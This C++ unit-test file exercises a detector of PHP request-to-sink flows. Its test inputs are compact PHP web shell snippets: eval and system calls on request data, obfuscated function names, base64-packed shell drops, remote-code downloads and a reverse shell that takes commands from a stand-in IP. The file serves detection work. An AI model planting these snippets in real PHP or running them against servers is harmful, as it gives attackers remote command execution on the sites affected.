// The request-to-sink check on small PHP texts: every source and sink kind that must be found,
// and the shapes of ordinary application code that must stay silent.
#include <gtest/gtest.h>

#include <string>

#include "analysis/php_tokens.h"
#include "analysis/taint_check.h"

namespace {

struct SinkCase {
    const char* php;
    const char* sink;  // "" when nothing may be found
};

std::string SinkOf(const std::string& php) {
    auto found = FindRequestToSink(php);
    return found ? found->sink : "";
}

}  // namespace

TEST(RequestSink, FindsRequestDataReachingEverySinkKind) {
    const SinkCase cases[] = {
        // copied through variables, then called
        {"<?php $a=$_POST['a']; $b=$_POST['b']; $a($b);", "variable function"},
        {"<?php $_GET['f']($_GET['c']);", "variable function"},
        {"<?php $f = 'sys'.'tem'; $f($_REQUEST['c']);", "variable function"},
        {"<?php $k = $_COOKIE; $k['x']($k['y']);", "variable function"},
        {"<?php foreach ($_POST as $k => $v) { $k($v); }", "variable function"},
        {"<?php $r = ${'_REQ' . /* x */ 'UEST'}; $f = $r['a']; $f($r['b']);", "variable function"},
        {"<?php @$_ = 's'.'s'.'e'.'r'; @$_ = 'a'.$_.'t'; @$_(${\"_P\".\"OST\"}[0]);", "variable function"},
        // code execution
        {"<?php eval($_POST['x']);", "eval"},
        {"<?php $c = base64_decode(str_rot13($_POST['c'])); @eval($c);", "eval"},
        {"<?php $p = $_SERVER['HTTP_X_CODE']; assert(gzinflate($p));", "eval"},
        {"<?php $d = file_get_contents('php://input'); eval($d);", "eval"},
        {"<?php $h = getallheaders(); eval($h['X']);", "eval"},
        {"<?php $r = $_SERVER; $c = @$r['HTTP_REFERER']; parse_str(parse_url($c, PHP_URL_QUERY), $q); eval(end($q));", "eval"},
        {"<?php $b = str_replace('#', '', 'ev#al($_SER#VER[\"HTTP_X\"]);'); $f = create_function('', $b); $f();", "eval"},
        {"<?php $s = ''; $s .= $_POST['a']; $s .= 'x'; eval(\"$s\");", "eval"},
        {"<?php $f = create_function('', $_GET['c']); $f();", "eval"},
        {"<?php list($a, $b) = explode('|', $_POST['d']); eval($b);", "eval"},
        {"<?php $x = isset($_POST['x']) ? $_POST['x'] : ''; eval($x);", "eval"},
        {"<?php $x = $_POST['x'] ?? ''; eval(stripslashes($x));", "eval"},
        {"<?php preg_replace('/.*/e', $_POST['c'], 'x');", "preg_replace /e"},
        {"<?php $r = new ReflectionFunction($_GET['f']); $r->invoke($_GET['a']);", "reflection"},
        // includes
        {"<?php include $_GET['file'];", "include"},
        {"<?php require_once($_FILES['f']['tmp_name']);", "include"},
        {"<?php $f = base64_decode($_POST['f']); $g = $f; include($g);", "include"},
        // callbacks
        {"<?php call_user_func($_GET['f'], $_GET['a']);", "callback"},
        {"<?php call_user_func(array($_GET['c'], $_GET['m']), $_GET['a']);", "callback"},
        {"<?php $w = substr($_SERVER['HTTP_REFERER'], -7, -4); forward_static_call_array($w . 'ert', array($_REQUEST['p']));", "callback"},
        {"<?php $h = $_COOKIE['n'] . 'er'; $h .= 't'; $h($_POST['x']);", "variable function"},
        {"<?php array_map('assert', array($_POST['c']));", "callback"},
        {"<?php $f = 'assert'; usort($_POST, $f);", "callback"},
        {"<?php $a = array($_REQUEST['c']); array_filter($a, 'system');", "callback"},
        {"<?php register_shutdown_function($_POST['f'], $_POST['a']);", "callback"},
        {"<?php call_user_func_array('system', array($_GET['cmd']));", "callback"},
        // dynamic method and static calls: the name and an argument from the request
        {"<?php $m = $_GET['m']; $o = new Helper; $o->$m($_GET['a']);", "dynamic call"},
        {"<?php $c = $_POST['c']; $m = $_POST['m']; $c::$m($_POST['x']);", "dynamic call"},
        // commands
        {"<?php system($_GET['cmd']);", "command"},
        {"<?php $c = $_REQUEST['c'] . ' 2>&1'; echo shell_exec($c);", "command"},
        {"<?php $c = urldecode($_SERVER['QUERY_STRING']); passthru($c);", "command"},
        {"<?php $out = `{$_POST['c']}`;", "command"},
        {"<?php $c = $_GET['c']; echo `$c`;", "command"},
        {"<?php $p = proc_open($_POST['c'], $spec, $pipes);", "command"},
        {"<?php mail($to, $s, $m, $h, $_POST['params']);", "command"},
        // a PHP file written from the request
        {"<?php file_put_contents($_POST['n'], $_POST['d']);", "file write"},
        {"<?php file_put_contents('x.php', base64_decode($_POST['d']));", "file write"},
        {"<?php $fp = fopen($_GET['n'] . '.php', 'w'); fwrite($fp, $_POST['d']);", "file write"},
        // a file the request names, filled with request data sent encoded (hex pairs, base64)
        {"<?php $f = dirname(__FILE__) . $_POST['p']; $h = $_POST['h']; $o = '';\n"
         "for ($i = 0; $i < strlen($h); $i += 2) $o .= urldecode('%' . substr($h, $i, 2));\n"
         "@fwrite(fopen($f, 'w'), $o);", "file write"},
        {"<?php $fp = fopen(__DIR__ . '/' . $_GET['n'], 'w'); fputs($fp, base64_decode($_GET['d']));", "file write"},
        // small user wrappers around a decoder and around a sink
        {"<?php function d($s) { return base64_decode($s); } eval(d($_POST['z']));", "eval"},
        {"<?php function run($c) { passthru($c); } run($_GET['c']);", "wrapped sink"},
        // the deobfuscator's rendering of a packed eval
        {"<?php\r\n$x=$c=$_GET['c']; system($c);;\r\neval($c=$_GET['c']; system($c););\r\n?>", "command"},
        // objects: properties filled from the request in one method and run in another, whatever
        // the order of the methods; constructor arguments; the file's own methods and static calls
        {"<?php class A { function __destruct() { eval($this->c); } function __construct() { $this->c = $_POST['c']; } } new A;",
         "eval"},
        {"<?php class B { function __construct($x) { $this->f = $x; } function run() { system($this->f); } }\n"
         "$b = new B($_GET['x']); $b->run();",
         "command"},
        {"<?php $h = new Handler(); $h->cmd = $_POST['cmd']; class Handler { function go() { passthru($this->cmd); } }", "command"},
        {"<?php class D { static function run($c) { passthru($c); } } D::run($_POST['c']);", "wrapped sink"},
        // closures: imported with use, held in a variable, handed to a callback; globals
        {"<?php $c = $_REQUEST['c']; $f = function () use ($c) { return shell_exec($c); }; echo $f();", "command"},
        {"<?php $f = function ($x) { system($x); }; $f($_GET['c']);", "wrapped sink"},
        {"<?php array_map(function ($v) { eval($v); }, $_POST);", "callback"},
        {"<?php usort($_POST['list'], function ($a, $b) { return assert($a); });", "callback"},
        {"<?php function x() { global $c; system($c); } $c = $_GET['c']; x();", "command"},
        // old pages whose variables the request fills: read but never given a value in the text
        {"<?php if ($cmd) { echo '<pre>'; passthru($cmd . ' 2>&1'); echo '</pre>'; }", "command"},
        {"<?php function run() { global $code; eval(stripslashes($code)); } if (isset($code)) run();", "eval"},
        {"<?php $out = `$c`; echo $out;", "command"},
        {"<?php if ($act == 'run') { $cmd = stripslashes($cmd); system($cmd); }", "command"},
        // this page's own file rewritten, a decoded drop where the request says, an upload kept
        // under the client's name, a cookie unpacked into the session for another file
        {"<?php $t = '<p>' . addslashes($_POST['m']) . '</p>'; $f = fopen(__FILE__, 'a'); fwrite($f, $t);", "file write"},
        {"<?php file_put_contents($_COOKIE['p'], base64_decode(file_get_contents('/tmp/x')));", "file write"},
        {"<?php $n = $_FILES['f']['name']; move_uploaded_file($_FILES['f']['tmp_name'], 'img/' . $n);", "file write"},
        {"<?php session_start(); $_SESSION['k'] = base64_decode($_COOKIE['sid']);", "session"},
        // relays: request data sent to another host and the answer shown to the client
        {"<?php $d = http_build_query($_POST); $o = array('http' => array('method' => 'POST', 'content' => $d));\n"
         "$html = file_get_contents('http://example.net/s.php', false, stream_context_create($o)); echo $html;",
         "relay"},
        {"<?php $c = curl_init(); curl_setopt_array($c, array(CURLOPT_URL => $_POST['u'], CURLOPT_COOKIE => 'z=' . $_POST['c']));\n"
         "curl_exec($c);",
         "relay"},
        {"<?php $ch = curl_init(); curl_setopt($ch, CURLOPT_RETURNTRANSFER, 1); curl_setopt($ch, CURLOPT_POSTFIELDS, 'q=' . $_POST['q']);\n"
         "$r = curl_exec($ch); preg_match_all('#<b>(.*?)</b>#', $r, $m); foreach ($m[1] as $x) echo $x;",
         "relay"},
        {"<?php $ch = curl_init(); curl_setopt($ch, CURLOPT_POSTFIELDS, $_POST); curl_exec($ch); // curl prints the answer", "relay"},
        {"<?php $s = fsockopen($_POST['h'], 80); fputs($s, $_POST['req']); while (!feof($s)) echo fgets($s, 128);", "relay"},
        {"<?php function fetch($u) { return file_get_contents($u); } $a = fetch('http://' . $_GET['host'] . '/x');\n"
         "echo decode_answer($a);",
         "relay"},
        // HTML around the code and short tags
        {"<html><?= 'x' ?><p>hi</p><? $c=$_POST['c']; ?><b><?php system($c); ?>", "command"},
    };
    for (const SinkCase& c : cases) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
}

// Runner names put together at run time: each technique once, and names built the same ways
// that run nothing.
TEST(RequestSink, FindsRunnerNamesBuiltAtRunTime) {
    const SinkCase cases[] = {
        {"<?php $f = strrev('metsys'); $f($_GET['c']);", "variable function"},
        {"<?php $f = substr('xxpassthruyy', 2, -2); $f($_POST['c']);", "variable function"},
        {"<?php $f = substr(\"shell_execute\", 0, 10); echo $f($_REQUEST['c']);", "variable function"},
        {"<?php array_map(str_rot13('nffreg'), array($_POST['x']));", "callback"},
        {"<?php $f = chr(115) . chr(0x79) . chr(0163) . chr(100+16) . chr(ord('a')+4) . chr(109); $f($_GET['c']);",
         "variable function"},
        {"<?php $f = \"\\x73\\x79\\x73\\164em\"; $f($_GET['c']);", "variable function"},
        {"<?php $f = ('!' ^ '@') . ('.' ^ ']') . 'sert'; $f($_POST['p']);", "variable function"},
        {"<?php $f = WXRUDL ^ \"\\$!!!!!\"; $f($_POST['p']);", "variable function"},
        {"<?php $f = ~\"\\x9e\\x8c\\x8c\\x9a\\x8d\\x8b\"; $f($_POST['p']);", "variable function"},
        {"<?php $f = 'SYSTEM' | '      '; $f($_GET['c']);", "variable function"},
        {"<?php $k = base64_decode('YXNzZXJ0'); call_user_func($k, $_COOKIE['z']);", "callback"},
        // names and request arrays kept under computed keys of $GLOBALS or of an array
        {"<?php $GLOBALS['f'] = 'sys' . 'tem'; $GLOBALS['f']($_GET['c']);", "variable function"},
        {"<?php $GLOBALS[strrev('nur')] = 'exec'; $run($_POST['c']);", "variable function"},
        {"<?php $t['x'] = strrev('tressa'); $t['x']($_POST['c']);", "variable function"},
        {"<?php eval($GLOBALS['_' . 'PO' . 'ST']['c']);", "eval"},
        {"<?php $p = $GLOBALS[strrev('TSOP_')]; system($p['c']);", "command"},
        {"<?php $n = strrev('TSOP_'); $r = $$n; eval($r['c']);", "eval"},
        {"<?php ${'_' . $k}['f'](${'_' . $k}['a']);", "variable function"},
        // a name built through a reference and a decoder held in a variable, inside a function
        {"<?php function go($u) { $b = 's' . 'tr_r' . 'ot13'; $c = &$b; $a = $c('nffreg'); $a($u); } go($_POST['x']);",
         "wrapped sink"},
        {"<?php $a = 'as' . 'sert'; $d = 'base64_' . 'decode'; $a($d('ZXZhbCgkX1BPU1RbMV0pOw=='));", "variable function"},
    };
    for (const SinkCase& c : cases) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;

    const SinkCase silent[] = {
        {"<?php $f = strrev('olleh'); $f($_GET['x']);", ""},
        {"<?php $f = substr('systematic', 0, 8); $f($_GET['x']);", ""},
        {"<?php $f = 'do_' . chr(97); $f($_POST['x']);", ""},
        {"<?php $t['x'] = 'trim'; $t['x']($_POST['c']); $GLOBALS['g'] = 'assert'; $GLOBALS['h']($_POST['c']);", ""},
        {"<?php eval($GLOBALS['_' . 'SERVER']['SCRIPT_NAME']);", ""},
    };
    for (const SinkCase& c : silent) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
}

// Callables and objects that run what they are handed, calls through names held in variables,
// and files dropped with a shell inside.
TEST(RequestSink, FindsRunnersBehindCallablesObjectsAndDroppedFiles) {
    const SinkCase cases[] = {
        {"<?php preg_replace_callback('/.+/', create_function('$m', 'return assert($m[0]);'), $_REQUEST['p']);", "callback"},
        {"<?php $f = create_function('$c', 'system($c);'); $f($_GET['c']);", "wrapped sink"},
        {"<?php $r = new ReflectionFunction('sys' . 'tem'); echo $r->invokeArgs(array($_GET['c']));", "reflection"},
        {"<?php filter_var($_POST['c'], FILTER_CALLBACK, array('options' => 'assert'));", "callback"},
        {"<?php function run($s) { return eval($s); } echo filter_var($_POST['c'], FILTER_CALLBACK, ['options' => 'run']);",
         "callback"},
        {"<?php $db = new PDO('sqlite::memory:'); $db->sqliteCreateFunction('f', $_REQUEST['e'], 1);", "callback"},
        {"<?php class C { public $d; function __destruct() { eval($this->d); } } unserialize($_GET['o']);", "unserialize"},
        {"<?php $cb = 'system'; ob_start($cb); echo $_GET['c']; ob_end_flush();", "callback"},
        {"<?php usort(...$_GET);", "callback"},
        {"<?php $a = $_POST['a']; switch ($a) { case 'x': break; default: $w->$a($_POST['n']); }", "dynamic call"},
        {"<?php $db = new PDO('sqlite::memory:'); $st = $db->query(\"SELECT '{$_POST['c']}'\");\n"
         "$st->fetchAll(PDO::FETCH_FUNC, str_rot13('nffreg'));",
         "callback"},
        {"<?php $g = 'get' . 'env'; $d = strrev('edoced_46esab'); eval($d($g('HTTP_X_CODE')));", "eval"},
        {"<?php $p = 'preg_' . 'replace'; $p('/x/e', $_COOKIE['c'], 'x');", "variable function"},
        {"<?php fputs(fopen('x.php', 'w'), pack('H*', '3c3f706870206576616c28245f504f53545b2778275d293b3f3e'));",
         "file write"},
        {"<?php $fp = fopen($_SERVER['DOCUMENT_ROOT'] . '/a.php', 'w+');\n"
         "fwrite($fp, base64_decode('PD9waHAgc3lzdGVtKCRfR0VUWydjJ10pOyA/Pg=='));",
         "file write"},
    };
    for (const SinkCase& c : cases) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;

    const SinkCase silent[] = {
        {"<?php preg_replace_callback('/.+/', create_function('$m', 'return strtoupper($m[0]);'), $_POST['t']);", ""},
        {"<?php $r = new ReflectionFunction('strlen'); echo $r->invoke($_GET['s']);", ""},
        {"<?php echo filter_var($_POST['n'], FILTER_CALLBACK, array('options' => 'trim'));", ""},
        {"<?php class C { function __destruct() { fclose($this->h); } } $o = unserialize($_COOKIE['prefs']);", ""},
        {"<?php ob_start('ob_gzhandler'); echo $_GET['q'];", ""},
        {"<?php $st = $db->query('SELECT id, name FROM t'); $rows = $st->fetchAll(PDO::FETCH_FUNC, 'assert');", ""},
        {"<?php $st = $db->query(\"SELECT * FROM t WHERE id = {$_GET['id']}\"); $st->fetchAll(PDO::FETCH_FUNC, 'make_row');", ""},
        {"<?php $v = ${'_' . 'SERVER'}['PHP_SELF']; echo $v;", ""},
        {"<?php file_put_contents('cache.php', '<?php return ' . var_export($data, true) . ';');", ""},
        {"<?php fwrite($fp, base64_decode('PD9waHAgZWNobyAiaGVsbG8iOyA/Pg=='));", ""},
    };
    for (const SinkCase& c : silent) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
}

// Code fetched from a fixed address and run, or saved where the server runs it; commands read
// from a connection the page opened and run.
TEST(RequestSink, FindsDownloadedCodeAndReceivedCommands) {
    const SinkCase cases[] = {
        {"<?php eval(trim(substr(file_get_contents('http://example.org/i.gif'), 2048)));", "downloaded code"},
        {"<?php function get($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1);\n"
         "return curl_exec($c); }\n$t = get('https://example.org/s.txt');\n"
         "$f = fopen($_SERVER['DOCUMENT_ROOT'] . '/wp-inc.php', 'w'); fwrite($f, $t);",
         "downloaded script"},
        {"<?php $name = 'up.php'; $d = getcwd(); $body = file_get_contents('https://example.org/raw/x');\n"
         "$h = fopen(\"$d/$name\", 'w'); fwrite($h, $body);",
         "downloaded script"},
        {"<?php $c = curl_init(); curl_setopt($c, CURLOPT_URL, 'https://example.org/a');\n"
         "file_put_contents(__DIR__ . '/cache.phtml', curl_exec($c));",
         "downloaded script"},
        {"<?php copy('http://example.org/shell.txt', 'images/logo.php');", "downloaded script"},
        // orders read from a connection the page opens: a reverse shell
        {"<?php $s = fsockopen('203.0.113.5', 443); while ($c = fread($s, 1024)) { $p = proc_open(trim($c), $d, $pipes); }",
         "received command"},
        {"<?php $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP); socket_connect($s, $h, 80);\n"
         "$line = socket_read($s, 512); $out = shell_exec($line); socket_write($s, $out);",
         "received command"},
    };
    for (const SinkCase& c : cases) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;

    const SinkCase silent[] = {
        {"<?php $zip = file_get_contents('https://example.org/plugin.zip'); file_put_contents($tmp . '/p.zip', $zip);", ""},
        {"<?php $feed = file_get_contents('https://example.org/feed.xml'); $h = fopen('cache/feed.php', 'r'); fwrite($out, $feed);", ""},
        {"<?php $tpl = file_get_contents(__DIR__ . '/view.tpl'); eval('?>' . $tpl);", ""},
        {"<?php copy($source, 'backup/index.php');", ""},
        {"<?php $n = strlen(file_get_contents('https://example.org/')); file_put_contents('size.php', $n > 1);", ""},
        {"<?php $s = fsockopen('mail.example.org', 25); $hello = fgets($s); if (strpos($hello, '220') !== 0) exec('logger smtp-down');", ""},
    };
    for (const SinkCase& c : silent) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
}

TEST(RequestSink, OrdinaryApplicationCodeStaysSilent) {
    const SinkCase cases[] = {
        // request data checked against a whitelist or reduced to a number or a truth value
        {"<?php $p = $_GET['page']; if (!in_array($p, $pages)) $p = 'home'; include $p;", ""},
        {"<?php if (in_array($_GET['p'], $ok)) { include $_GET['p']; }", ""},
        {"<?php $n = (int) $_GET['n']; system('ls ' . $n);", ""},
        {"<?php $n = intval($_GET['n']); exec('sleep ' . $n);", ""},
        {"<?php $ok = $_GET['a'] == 'x'; eval($ok);", ""},
        {"<?php $m = isset($_POST['m']) ? 'a' : 'b'; $m();", ""},
        // request data passed through an unknown (sanitizing) function
        {"<?php $f = escapeshellarg($_GET['f']); system('file ' . $f);", ""},
        {"<?php $t = htmlspecialchars($_GET['t']); echo $t;", ""},
        {"<?php $page = sanitize_key($_GET['page']); include $page;", ""},
        // a form saved as sent, or decoded data kept under a name of the page's own
        {"<?php $fp = fopen($dir . '/' . $_POST['name'], 'w'); fwrite($fp, $_POST['text']);", ""},
        {"<?php file_put_contents($dir . '/cache.txt', base64_decode($_POST['d']));", ""},
        // an include with a fixed directory or suffix around the request value
        {"<?php include 'lang/' . $_GET['lang'] . '.php';", ""},
        {"<?php include __DIR__ . '/' . $_GET['p'];", ""},
        {"<?php $f = '/etc/app/config-' . $_SERVER['HTTP_HOST'] . '.php'; require_once($f);", ""},
        // a lookup table indexed by the request, a dispatcher without request arguments
        {"<?php $handler = $handlers[$_GET['action']]; $handler();", ""},
        {"<?php $action = $_GET['action']; $this->$action();", ""},
        {"<?php call_user_func(array($this, 'on_' . $x), $_POST);", ""},
        {"<?php $m = 'on' . ucfirst($_GET['e']); call_user_func(array('Events', $m));", ""},
        {"<?php $f = 'handle_' . $_GET['a']; $f($_POST);", ""},
        // a later plain assignment replaces the request value
        {"<?php $c = $_GET['c']; $c = 'uptime'; system($c);", ""},
        // request data in a method call's arguments, in strings and in other keys
        {"<?php $db->query($_POST['q']); eval('return 1;');", ""},
        {"<?php $u = $_SERVER['REQUEST_URI']; include $u;", ""},
        {"<?php $h = $_SERVER['DOCUMENT_ROOT']; require $h;", ""},
        {"<?php usort($list, function ($a, $b) { return $a <=> $b; });", ""},
        {"<?php array_map('trim', $_POST['names']);", ""},
        {"<?php file_put_contents($cacheFile, $_POST['data']);", ""},
        {"<?php $fp = fopen('log.txt', 'a'); fwrite($fp, $_SERVER['HTTP_USER_AGENT']);", ""},
        {"<?php echo \"<a href='?p={$_GET['p']}'>\"; // system($_GET['c']);", ""},
        {"<?php /* eval($_POST['x']); */ ?> eval($_POST['x']);", ""},
        {"<?php mail($to, $subject, $_POST['message'], $headers);", ""},
        {"<?php preg_replace('/a/i', $_POST['r'], $s);", ""},
        // methods reaching only weaker sinks, closures that run nothing, properties set to
        // fixed values, globals cleared before use
        {"<?php class F { function replace($find, $with, $s) { return preg_replace($find, $with, $s); } }\n"
         "$f = new F; echo $f->replace($_POST['find'], $_POST['with'], $text);",
         ""},
        {"<?php $names = array_map(function ($v) { return trim($v); }, $_POST['names']);", ""},
        {"<?php class G { function __construct($n) { $this->name = $n; $this->cmd = 'uptime'; } function run() { system($this->cmd); } }\n"
         "$g = new G($_GET['n']); $g->run();",
         ""},
        {"<?php function page() { global $p; include $p; } $p = $_GET['p']; if (!in_array($p, $pages)) $p = 'home'; page();", ""},
        // variables a template gets from its includer, or that the text fills in ways of its own
        {"<?php echo $title; $callback($item); call_user_func($render, $args);", ""},
        {"<?php include 'config.php'; system($backup_command);", ""},
        {"<?php extract($options); system($cmd);", ""},
        {"<?php exec($cmd, $output); $cmd = 'ls'; passthru($cmd);", ""},
        {"<?php [$a, $b] = pick_pair(); list($c) = pick_one(); system($b); system($c);", ""},
        {"<?php preg_match('/x/', $s, $m); foreach ($m as $k => $v) {} exec('ls', $lines); system($lines[0]);", ""},
        {"<?php if ($_GET['x']) { system($cmd); }", ""},
        // remote calls with no request data going out, or whose answer is kept from the client
        {"<?php $r = file_get_contents('https://api.example.org/v1/latest'); echo $r;", ""},
        {"<?php $ch = curl_init('https://example.org/feed'); echo curl_exec($ch);", ""},
        {"<?php $ch = curl_init(); curl_setopt($ch, CURLOPT_RETURNTRANSFER, true);\n"
         "curl_setopt($ch, CURLOPT_POSTFIELDS, $_POST); $ok = curl_exec($ch) !== false; echo $ok ? 'sent' : 'failed';",
         ""},
        {"<?php $s = fsockopen('mail.example.org', 25); fputs($s, \"HELO x\\r\\n\"); echo fgets($s);", ""},
        {"<?php $u = 'https://example.org/?q=' . urlencode($_GET['q']); $r = file_get_contents($u); echo $r;", ""},
        // uploads kept under a name the page makes, sessions filled from checked values
        {"<?php move_uploaded_file($_FILES['f']['tmp_name'], $dir . '/' . md5_file($_FILES['f']['tmp_name']));", ""},
        {"<?php $t = $_GET['table']; $n = uniqid() . '.png'; move_uploaded_file($_FILES['f']['tmp_name'], \"$root$t/$n\");", ""},
        {"<?php $_SESSION['user'] = $_POST['user']; $_SESSION['back'] = base64_decode($_GET['r']);", ""},
        {"<?php $f = fopen(__FILE__, 'r'); fseek($f, __COMPILER_HALT_OFFSET__); echo fread($f, 100);", ""},
        // a switch sending the request value only into fixed cases; a static property is no variable
        {"<?php $a = $_POST['a']; switch ($a) { case 'test': $w->$a($_POST['n']); break; default: echo 'no'; }", ""},
        {"<?php function t($p) { $tmp = \\App::$server->tempFile(); $cmd = [$tmp, $p]; proc_open($cmd, [], $pipes); }", ""},
    };
    for (const SinkCase& c : cases) EXPECT_EQ(SinkOf(c.php), c.sink) << c.php;
}

TEST(RequestSink, ReportsTheStatementThatReachesTheSink) {
    auto found = FindRequestToSink("<?php\n$a = $_POST['a'];\n\n$b   =  $_POST['b'];\n$a(\n  $b);\n");
    ASSERT_TRUE(found.has_value());
    EXPECT_EQ(found->statement, "$a( $b);");
    EXPECT_EQ(RequestSinkDescription(*found), "PHP code passes request data to variable function");
}

TEST(RequestSink, BrokenAndUnterminatedCodeIsReadWithoutFailing) {
    const char* cases[] = {"<?php eval($_POST['x'", "<?php $a = \"unterminated $_GET", "<?php <<<EOT\n$x",
                           "<?php ))]]}}{{(([[", "<?php $", "<?php `", "<?php /*", "<?php $a[$b[$c[", ""};
    for (const char* c : cases) EXPECT_NO_THROW(FindRequestToSink(c)) << c;
    EXPECT_EQ(SinkOf("<?php eval($_POST['x']"), "eval");
}

TEST(PhpTokens, HeredocBodiesAndInterpolatedNames) {
    auto tokens = TokenizePhp("<?php $x = <<<EOT\nrun $cmd now\nEOT;\n$y = <<<'RAW'\n$z\nRAW;\n");
    ASSERT_GE(tokens.size(), 8u);
    EXPECT_EQ(tokens[2].kind, PhpTok::Interp);
    EXPECT_EQ(InterpolatedNames(tokens[2].text), std::vector<std::string>{"cmd"});
    EXPECT_EQ(tokens[3].text, ";");
    EXPECT_EQ(tokens[6].kind, PhpTok::Str);
    EXPECT_EQ(InterpolatedNames("a \\$b {$c['d']} $e"), (std::vector<std::string>{"c", "e"}));
}

TEST(RequestSink, TheRenderingIsReadOnlyForFilesThatEvaluateDecodedCode) {
    // A rendering without quotes can look like a call where the code has a string.
    const std::string jsonp = "<?php echo $_GET['_jsonp'] . '(' . json_encode($data) . ')';";
    const std::string jsonpRendering = "<?php\r\necho ''$_GET['_jsonp'](json_encode($data));\r\n?>";
    EXPECT_FALSE(FindRequestToSinkInFile(jsonp, jsonpRendering).has_value());

    // The rendering runs names together: a variable it shows is not one the page never assigns.
    const std::string typed = "<?php $i = base64_decode($s); assert($i instanceof Id);";
    const std::string typedRendering = "<?php\r\n$i=base64_decode($s);\r\nassert($iinstanceof Id);\r\n?>";
    EXPECT_FALSE(FindRequestToSinkInFile(typed, typedRendering).has_value());

    // Code a run showed being evaluated is a fragment: the file around it sets its variables.
    EXPECT_EQ(SinkOf("<?php\r\nsystem($cmd);\r\n?>"), "command");
    EXPECT_FALSE(FindRequestToSinkInShownCode("<?php\r\nsystem($cmd);\r\n?>").has_value());
    EXPECT_EQ(FindRequestToSinkInShownCode("<?php\r\n$c=$_GET['c']; system($c);\r\n?>")->sink, "command");

    const std::string packed = "<?php eval(gzinflate(base64_decode('S87PyS9KBQA=')));";
    const std::string packedRendering = "<?php\r\neval($c=$_GET['c']; system($c););\r\n?>";
    EXPECT_FALSE(FindRequestToSink(packed).has_value());
    auto found = FindRequestToSinkInFile(packed, packedRendering);
    ASSERT_TRUE(found.has_value());
    EXPECT_EQ(found->sink, "eval");
}
